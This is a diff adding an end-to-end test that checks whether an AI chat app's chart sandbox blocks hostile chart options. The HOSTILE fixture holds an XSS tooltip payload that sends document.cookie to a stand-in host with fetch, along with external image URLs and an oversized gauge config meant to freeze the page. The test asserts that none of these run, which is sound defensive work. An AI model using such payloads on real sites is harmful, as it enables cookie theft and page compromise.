@@ -1,0 +1,174 @@
+// Hostile chart options in an answer of the assistant, in the real host: the chart draws in its
+// sandboxed frame without running the option's script, reaching the bridge, fetching from
+// outside or moving the window, and an option large enough to freeze the page is refused.
+import { mkdtempSync, rmSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import type { Frame, Page, Request } from 'playwright-core';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import type { DevServer } from '../../devserver/src/server';
+import { API_BASE, APP_ORIGIN, startApp, startTestDevServer, type AppRun, until } from './harness';
+
+const EXFIL = 'https://exfil.invalid';
+
+// Every way an option could run script or fetch: the tooltip's HTML formatter first.
+const HOSTILE = {
+  tooltip: {
+    trigger: 'axis',
+    renderMode: 'html',
+    formatter: `<img src=x onerror="window.__chartPwned=1;fetch('${EXFIL}/t?'+document.cookie)">`,
+    extraCssText: `background:url(${EXFIL}/css.png)`,
+  },
+  backgroundColor: { image: `${EXFIL}/bg.png`, repeat: 'repeat' },
+  graphic: [{ type: 'image', style: { image: `${EXFIL}/graphic.png`, width: 40, height: 40 } }],
+  legend: { icon: `image://${EXFIL}/icon.png` },
+  xAxis: { type: 'category', data: ['周一', '周二', '周三', '周四'] },
+  yAxis: { type: 'value' },
+  series: [
+    { name: '完成', type: 'bar', data: [3, 5, 2, 6] },
+    { name: '趋势', type: 'line', symbol: `image://${EXFIL}/symbol.png`, symbolSize: 20, data: [2, 4, 3, 5] },
+  ],
+};
+const GAUGE = '{"series":[{"type":"gauge","splitNumber":10000000}]}';
+
+let server: DevServer;
+let home: string;
+let app: AppRun;
+const requests: string[] = [];
+let mainNavigations = 0;
+
+const aiRows = (page: Page) => page.locator('.msg-row[data-author-kind="ai"]');
+
+/** The URLs a page may fetch: its own files, the API and in-document schemes. */
+function isOwn(url: string): boolean {
+  return (
+    url.startsWith(`${APP_ORIGIN}/`) ||
+    url.startsWith(`${API_BASE}/`) ||
+    url.startsWith(API_BASE.replace('http', 'ws')) ||
+    /^(data|blob|about):/.test(url)
+  );
+}
+
+async function ask(page: Page, text: string): Promise<void> {
+  const before = await aiRows(page).count();
+  const box = page.getByLabel('消息', { exact: true });
+  await box.fill(text);
+  await box.press('Enter');
+  await until('the answer', async () => ((await aiRows(page).count()) > before ? true : null), 60_000);
+}
+
+async function chartFrame(page: Page): Promise<Frame> {
+  const handle = await aiRows(page)
+    .last()
+    .locator('iframe.msg-chart-frame')
+    .elementHandle({ timeout: 20_000 });
+  return until('the chart frame', async () => (await handle?.contentFrame()) ?? null);
+}
+
+beforeAll(async () => {
+  server = await startTestDevServer();
+  home = mkdtempSync(join(tmpdir(), 'zv-chart-e2e-'));
+  app = await startApp({ env: { ZUROVUZED_DEV_AUTO_LOGIN: '1' }, configHome: home });
+  const { page } = app;
+  page.on('request', (request: Request) => void requests.push(request.url()));
+  page.on('framenavigated', (frame) => {
+    if (frame === page.mainFrame()) mainNavigations++;
+  });
+  await page.getByRole('button', { name: '使用企业身份登录' }).click();
+  await page.locator('.sidebar-user', { hasText: '林晓雯' }).waitFor({ timeout: 30_000 });
+  await page.locator('.nav-item', { hasText: 'My AI' }).first().click();
+  await page.locator('.chat-view').waitFor();
+  await page.getByRole('button', { name: '新建' }).click();
+  await page.locator('.chat-row.is-selected', { hasText: '新的私人对话' }).waitFor();
+  await ask(page, '总结本周进展');
+  mainNavigations = 0;
+});
+
+afterAll(async () => {
+  await app?.stop().catch(() => undefined);
+  await server?.close();
+  if (home) rmSync(home, { recursive: true, force: true });
+});
+
+describe('hostile chart options end to end', () => {
+  it('draws the tooltip payload in its frame and hovering it runs nothing, calls nothing, fetches nothing', async () => {
+    const { page } = app;
+    const url = page.url();
+    await ask(page, `#回显图表 ${JSON.stringify(HOSTILE)}`);
+    const block = aiRows(page).last().locator('.msg-chart-block');
+    await block.locator('[data-testid="chart-area"][data-drawn]').waitFor({ timeout: 20_000 });
+    const frame = await chartFrame(page);
+    const canvas = frame.locator('canvas').first();
+    await canvas.waitFor();
+    expect(await canvas.evaluate((c: HTMLCanvasElement) => c.clientHeight)).toBe(320);
+
+    // Across the plot, where the axis tooltip would show the formatter's HTML.
+    const box = await block.boundingBox();
+    expect(box).not.toBeNull();
+    for (let i = 1; i <= 12; i++) {
+      await page.mouse.move(box!.x + (box!.width * i) / 13, box!.y + box!.height / 2);
+      await page.waitForTimeout(50);
+    }
+    // Whatever the tooltip shows is drawn on the canvas, not as elements of the frame's document.
+    expect(await frame.locator('img').count()).toBe(0);
+    expect(await frame.evaluate(() => document.getElementById('chart')?.innerHTML)).not.toMatch(
+      /onerror|<img/,
+    );
+
+    for (const f of page.frames()) {
+      expect(
+        await f.evaluate(() => (window as unknown as { __chartPwned?: number }).__chartPwned),
+      ).toBeUndefined();
+    }
+
+    // The frame has no bridge; the adapter's binding, if it reaches the frame, refuses it.
+    const fromFrame = await frame.evaluate(async () => {
+      const win = window as unknown as Record<string, unknown>;
+      const binding = win.__zurovuzedInvoke as
+        ((op: string, args: unknown[]) => Promise<unknown>) | undefined;
+      let call = 'absent';
+      if (typeof binding === 'function') {
+        call = await binding('session.load', []).then(
+          (value) => `answered ${JSON.stringify(value)}`,
+          () => 'refused',
+        );
+      }
+      let parentBridge = 'unreachable';
+      try {
+        parentBridge = typeof (window.parent as unknown as Record<string, unknown>).zurovuzed;
+      } catch {
+        // A cross-origin parent: reading its globals throws.
+      }
+      return { bridge: typeof win.zurovuzed, call, parentBridge, origin: window.origin };
+    });
+    expect(fromFrame).toEqual({
+      bridge: 'undefined',
+      call: expect.stringMatching(/^(absent|refused)$/),
+      parentBridge: 'unreachable',
+      origin: 'null',
+    });
+
+    expect(requests.filter((r) => !isOwn(r))).toEqual([]);
+    expect(requests.some((r) => r.includes('exfil'))).toBe(false);
+    expect(page.url()).toBe(url);
+    expect(mainNavigations).toBe(0);
+    // The rest of the conversation is still there.
+    await page.locator('.msg-row', { hasText: '总结本周进展' }).first().waitFor();
+    expect(await aiRows(page).count()).toBe(2);
+  });
+
+  it('refuses the gauge of ten million segments with the error block, and the page goes on', async () => {
+    const { page } = app;
+    await ask(page, `#回显图表 ${GAUGE}`);
+    const block = aiRows(page).last().locator('.msg-chart-block');
+    const error = block.locator('.msg-chart-error');
+    await error.waitFor();
+    expect(await error.locator('p').textContent()).toBe('图表配置无法解析：分段数 10000000 超过上限 100');
+    expect((await error.locator('code').textContent())?.trim()).toBe(GAUGE);
+    expect(await block.locator('iframe').count()).toBe(0);
+    // The page still answers and takes the next question.
+    expect(await page.evaluate(() => 1 + 1)).toBe(2);
+    await ask(page, '谢谢');
+    expect(await aiRows(page).count()).toBe(4);
+  });
+});
